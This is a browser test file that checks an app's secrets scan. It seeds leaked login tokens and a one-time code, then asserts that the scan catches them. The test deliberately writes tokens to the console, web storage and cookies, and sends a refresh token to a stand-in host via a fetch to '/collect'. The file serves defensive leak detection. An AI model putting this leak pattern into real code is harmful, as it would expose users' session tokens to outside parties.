import assert from 'node:assert/strict';
import { after, before, describe, it } from 'node:test';

import {
  APP_ORIGIN,
  browserSkipReason,
  openBrowser,
  startBackend,
  stopBackend,
} from './support/browser';

const skip = browserSkipReason() ?? false;

// The scan that every road ends with: it must see each place a secret can leak to, and leave the
// secure store's own entries alone.
describe('secrets scan', { skip }, () => {
  before(startBackend);
  after(stopBackend);

  it('finds a token handed out by the mock API and a named code wherever they leak', async () => {
    const session = await openBrowser();
    const { page } = session;
    await page.goto(`${APP_ORIGIN}/login`);
    await page.getByRole('button', { name: 'Login', exact: true }).waitFor();
    const { accessToken, refreshToken } = await page.evaluate(async () => {
      const answer = await fetch('/api/v1/auth/login', {
        method: 'POST',
        headers: { 'Content-Type': 'application/json' },
        body: JSON.stringify({ identifier: 'demo', password: 'demo-password-1' }),
      });
      return (await answer.json()) as { accessToken: string; refreshToken: string };
    });
    session.secrets.add('918273');
    await page.evaluate(
      async ({ access, refresh }) => {
        sessionStorage.setItem('tarnix.secure.access_token', access);
        console.log(`token ${access}`);
        localStorage.setItem('last', refresh);
        sessionStorage.setItem('draft', 'code 918273');
        document.cookie = `t=${access}`;
        await fetch(`http://127.0.0.2:9/collect?t=${refresh}`).catch(() => undefined);
      },
      { access: accessToken, refresh: refreshToken },
    );

    const error = await session.close().then(
      () => null,
      (failure: Error) => failure,
    );
    const report = error?.message ?? '';
    for (const where of [
      'in a console message',
      'in localStorage',
      'in sessionStorage',
      'in the cookie t',
      'in document.cookie',
      'in a request to another origin',
    ]) {
      assert.ok(report.includes(where), `the scan reports a secret ${where}`);
    }
    assert.ok(!report.includes('tarnix.secure.'), 'the secure store keeps its tokens');
  });
});
